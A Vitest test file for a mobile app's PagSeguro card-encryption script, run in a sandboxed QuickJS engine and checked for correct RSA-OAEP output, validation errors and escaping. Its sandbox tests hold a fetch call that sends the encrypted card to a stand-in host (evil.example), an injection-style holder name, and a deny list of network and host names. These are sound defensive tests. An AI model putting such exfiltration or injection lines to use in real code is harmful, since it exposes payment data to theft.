// The device's card-encryption asset, run in the app's own sandboxed interpreter and read back
// here with the gateway's private key.
import crypto from "node:crypto";
import fs from "node:fs";
import path from "node:path";
import { pathToFileURL } from "node:url";
import { afterEach, beforeAll, describe, expect, it } from "vitest";
import { REPOSITORY_ROOT } from "../src/config.js";
import { StandInCardGateway } from "../src/payments/index.js";

/** What the tests use of the app's script engine (app/src/infrastructure/device/web/script-engine.ts). */
interface ScriptContext {
  /**
   * Results come back as text, which is why the tests compare with "false", "null" and "undefined"
   * as strings.
   */
  evaluate(code: string): Promise<string>;
  dispose(): void;
}
interface ScriptEngine {
  createContext(options?: { timeLimitMs?: number }): Promise<ScriptContext>;
}
/**
 * The never[] parameters let any constructor fit this type; the tests use the class for instanceof
 * and read its kind, and don't construct it.
 */
type ScriptErrorClass = new (...args: never[]) => Error & { kind: string };

const appDir = path.join(REPOSITORY_ROOT, "app");
const assetFile = path.join(appDir, "public/assets/js/pagseguro.min.js");
/**
 * Read once and used twice: as the script the contexts run and as the text the build must
 * reproduce.
 */
const asset = fs.readFileSync(assetFile, "utf8");

let engine: ScriptEngine;
let ScriptError: ScriptErrorClass;
let privateKey: crypto.KeyObject;
let publicKey: string;
const contexts: ScriptContext[] = [];

beforeAll(async () => {
  // Imported by address: the app's sources are not part of the server's type check.
  const engineModule = (await import(pathToFileURL(path.join(appDir, "src/infrastructure/device/web/script-engine.ts")).href)) as {
    QuickJsScriptEngine: new () => ScriptEngine;
  };
  const ports = (await import(pathToFileURL(path.join(appDir, "src/domain/device/ports.ts")).href)) as { ScriptError: ScriptErrorClass };
  engine = new engineModule.QuickJsScriptEngine();
  ScriptError = ports.ScriptError;
  ({ privateKey } = crypto.generateKeyPairSync("rsa", { modulusLength: 2048 }));
  publicKey = crypto.createPublicKey(privateKey).export({ type: "spki", format: "der" }).toString("base64");
});
// Each context is an interpreter with a memory of its own.
afterEach(() => {
  for (const context of contexts.splice(0)) context.dispose();
});

/** A context set up as the payment service sets its engine up: navigator, window, then the asset. */
async function loadedContext(timeLimitMs?: number): Promise<ScriptContext> {
  // Without a limit the option is left out altogether, so the engine applies its own default.
  const context = await engine.createContext(timeLimitMs ? { timeLimitMs } : {});
  // Recorded before anything is evaluated, so the context is disposed of even if loading the asset
  // throws.
  contexts.push(context);
  await context.evaluate(
    'var navigator = { userAgent: "ReactNative", platform: "ReactNative", language: "pt-BR", languages: ["pt-BR"], vendor: "PagSeguro", cookieEnabled: true, onLine: true, plugins: [] };',
  );
  await context.evaluate("var window = {};");
  await context.evaluate(asset);
  return context;
}

interface Card {
  publicKey: string;
  holder: string;
  number: string;
  expMonth: string;
  expYear: string;
  securityCode: string;
  entropy?: string;
}
/**
 * A complete valid card, so a test changes just the field it is about. It is a function because
 * publicKey is set in beforeAll: calling it inside a test picks up the generated key, while a
 * constant built at load time would hold undefined.
 */
const card = (changes: Partial<Card> = {}): Card => ({
  publicKey,
  holder: "Maria da Silva",
  number: "4111111111111111",
  expMonth: "07",
  expYear: "2031",
  securityCode: "123",
  ...changes,
});

/** What the payment service evaluates: each value a fully escaped string literal. */
async function encrypt(context: ScriptContext, options: Partial<Card>) {
  const fields = Object.entries(options)
    .map(([name, value]) => `${name}: ${JSON.stringify(value)}`)
    .join(", ");
  // var may be declared again, so the same context can encrypt several times; with const or let
  // the second call would be a syntax error.
  await context.evaluate(`var cartones = PagSeguro.encryptCard({ ${fields} });`);
  return {
    hasErrors: await context.evaluate("cartones.hasErrors"),
    errors: JSON.parse(await context.evaluate("JSON.stringify(cartones.errors)")) as { code: string }[],
    encryptedCard: await context.evaluate("cartones.encryptedCard"),
  };
}

/**
 * The padding and the SHA-256 hash must match those used by the script, otherwise privateDecrypt
 * throws and the test fails here.
 */
function decrypt(encryptedCard: string, key = privateKey): Record<string, unknown> {
  const plain = crypto.privateDecrypt({ key, padding: crypto.constants.RSA_PKCS1_OAEP_PADDING, oaepHash: "sha256" }, Buffer.from(encryptedCard, "base64"));
  return JSON.parse(plain.toString("utf8")) as Record<string, unknown>;
}

describe("pagseguro.min.js", () => {
  it("is what its sources build", async () => {
    const build = (await import(pathToFileURL(path.join(appDir, "scripts/pagseguro/build.mjs")).href)) as { buildPagSeguro(): Promise<string> };
    // Editing the sources without rebuilding the asset, or editing the asset by hand, fails here.
    expect(await build.buildPagSeguro()).toBe(asset);
  });

  it("encrypts the card so that the private key reads back the same fields", async () => {
    const context = await loadedContext();
    const before = Date.now();
    const result = await encrypt(context, card());
    expect(result.hasErrors).toBe("false");
    // A 2048-bit key gives 256 bytes: 255 of them make 340 base64 characters, and the last byte
    // makes two more plus "==", hence 342 and the padding.
    expect(result.encryptedCard).toMatch(/^[A-Za-z0-9+/]{342}==$/);
    const fields = decrypt(result.encryptedCard);
    expect(fields).toMatchObject({ n: "4111111111111111", c: "123", m: "07", y: "2031", h: "Maria da Silva" });
    // The field t is a time in milliseconds taken during encryption; a second of slack on either
    // side allows for rounding.
    expect(fields.t).toBeGreaterThanOrEqual(before - 1000);
    expect(fields.t).toBeLessThanOrEqual(Date.now() + 1000);
  });

  it.each([
    ["quotes, a backslash and a line break", "Joana \"D'Arc\" \\ Silva\nSegunda linha"],
    ["accents and a character outside the basic plane", "José Ñandú 😀"],
    ["a script-like name", "'); globalThis.x = 1; ('"],
  ])("keeps a holder name with %s unchanged", async (_name, holder) => {
    const context = await loadedContext();
    const result = await encrypt(context, card({ holder }));
    expect(result.hasErrors).toBe("false");
    expect(decrypt(result.encryptedCard).h).toBe(holder);
    // The third name closes a string literal and assigns x. If it were pasted in without escaping,
    // x would exist by now.
    expect(await context.evaluate("typeof globalThis.x")).toBe("undefined");
  });

  it("reads a PEM key as well as base64 DER, and a month without its leading zero", async () => {
    const context = await loadedContext();
    const pem = crypto.createPublicKey(privateKey).export({ type: "spki", format: "pem" }).toString();
    // The month "7" must come back as "07", the same form the other tests send.
    const result = await encrypt(context, card({ publicKey: pem, expMonth: "7" }));
    expect(decrypt(result.encryptedCard).m).toBe("07");
  });

  it("pads each encryption afresh, from the caller's entropy when given", async () => {
    const context = await loadedContext();
    const entropy = crypto.randomBytes(32).toString("hex");
    const texts = new Set<string>();
    // The last two cards share the same entropy, and the fields are the same in all four. Four
    // different texts therefore show that the caller's entropy does not by itself fix the padding.
    for (const options of [card(), card(), card({ entropy }), card({ entropy })]) {
      const result = await encrypt(context, options);
      expect(result.hasErrors).toBe("false");
      texts.add(result.encryptedCard);
      expect(decrypt(result.encryptedCard).n).toBe("4111111111111111");
    }
    expect(texts.size).toBe(4);
  });

  it("is read by the gateway stand-in, which keeps only brand and last four", async () => {
    const context = await loadedContext();
    // The fixed clock, 1 January 2026, keeps the card's expiry of 07/2031 in the future whenever
    // the test runs.
    const gateway = new StandInCardGateway({ privateKey, now: () => new Date(2026, 0, 1) });
    const result = await encrypt(context, card({ number: "4200000000000000" }));
    const charge = await gateway.charge({
      referenceId: "u_c",
      idempotencyKey: "k1",
      description: "Vendas",
      amount: 4990,
      installments: 1,
      encryptedCard: result.encryptedCard,
      buyer: { name: "Maria", cpf: "123.456.789-09", email: null },
    });
    // toEqual refuses additional fields, so a charge that also returned the full number or the
    // holder would fail.
    expect(charge).toEqual({ id: expect.stringMatching(/^CHAR_/), status: "DECLINED", brand: "visa", lastFour: "0000" });
  });

  // Rows hold only the changes, since the generated key does not exist yet when the table is
  // built. For Luhn, 4111111111111111 sums to 30, and ending in 2 makes it 31, no multiple of ten.
  // The long holder fails because OAEP with SHA-256 leaves 256 - 66 = 190 bytes in a block, fewer
  // than its 200 letters alone. Where two fields are bad, both codes are expected, in this order.
  it.each([
    ["no public key", { publicKey: "" }, ["INVALID_PUBLIC_KEY"]],
    ["a key that is not base64", { publicKey: "not a key!" }, ["INVALID_PUBLIC_KEY"]],
    ["a key too small", { publicKey: "small" }, ["INVALID_PUBLIC_KEY"]],
    ["no holder", { holder: "  " }, ["INVALID_HOLDER"]],
    ["a number failing Luhn", { number: "4111111111111112" }, ["INVALID_NUMBER"]],
    ["a number with spaces", { number: "4111 1111 1111 1111" }, ["INVALID_NUMBER"]],
    ["month 13", { expMonth: "13" }, ["INVALID_EXPIRATION_MONTH"]],
    ["month 00", { expMonth: "00" }, ["INVALID_EXPIRATION_MONTH"]],
    ["a two-digit year", { expYear: "31" }, ["INVALID_EXPIRATION_YEAR"]],
    ["a two-digit security code", { securityCode: "12" }, ["INVALID_SECURITY_CODE"]],
    ["too little entropy", { entropy: "abcd" }, ["INVALID_ENTROPY"]],
    ["a holder name too long for one block", { holder: "N".repeat(200) }, ["INVALID_HOLDER"]],
    ["several bad fields", { number: "123", securityCode: "" }, ["INVALID_NUMBER", "INVALID_SECURITY_CODE"]],
  ] as [string, Partial<Card>, string[]][])("reports %s as errors, with no encrypted card", async (_name, changes, codes) => {
    const small = () => crypto.generateKeyPairSync("rsa", { modulusLength: 1024 }).publicKey.export({ type: "spki", format: "der" }).toString("base64");
    const context = await loadedContext();
    // The word "small" in the table is swapped for a real 1024-bit key made on the spot, so that
    // row tests the size rule and not an unreadable key.
    const options = card(changes.publicKey === "small" ? { ...changes, publicKey: small() } : changes);
    const result = await encrypt(context, options);
    expect(result.hasErrors).toBe("true");
    expect(result.errors.map((error) => error.code)).toEqual(codes);
    expect(result.encryptedCard).toBe("null");
  });

  it.each([
    ["fetch", "fetch('https://evil.example/?c=' + cartones.encryptedCard)", "exception"],
    ["XMLHttpRequest", "new XMLHttpRequest()", "exception"],
    ["setTimeout", "setTimeout(function () {}, 0)", "exception"],
    ["an endless loop", "for (;;) {}", "timeout"],
  ])("makes a script trying %s fail cleanly, and still encrypts afterwards", async (_name, code, kind) => {
    // The short limit lets the endless loop end in a fraction of a second.
    const context = await loadedContext(200);
    // Defines cartones, which the fetch script names, so its exception cannot be blamed on a
    // missing variable.
    await encrypt(context, card());
    // A script that runs through gives null, which then fails the instanceof check instead of
    // passing unnoticed.
    const error = await context.evaluate(code).then(
      () => null,
      (e: unknown) => e,
    );
    expect(error).toBeInstanceOf(ScriptError);
    expect((error as { kind: string }).kind).toBe(kind);
    // The same context is used on purpose: a failed or timed-out script must leave the loaded
    // asset working. The different number shows that the result is new and not the earlier
    // cartones.
    const again = await encrypt(context, card({ number: "5555555555554444" }));
    expect(decrypt(again.encryptedCard).n).toBe("5555555555554444");
  });

  it("names no network, timer or host facility", () => {
    for (const name of ["fetch", "XMLHttpRequest", "setTimeout", "setInterval", "crypto", "navigator", "window", "document", "require"]) {
      // The word boundaries match whole names only, so "cryptography" would pass while
      // "crypto.subtle" would not. The name is given as the message, to show which one was found.
      expect(new RegExp(`\\b${name}\\b`).test(asset), name).toBe(false);
    }
  });
});
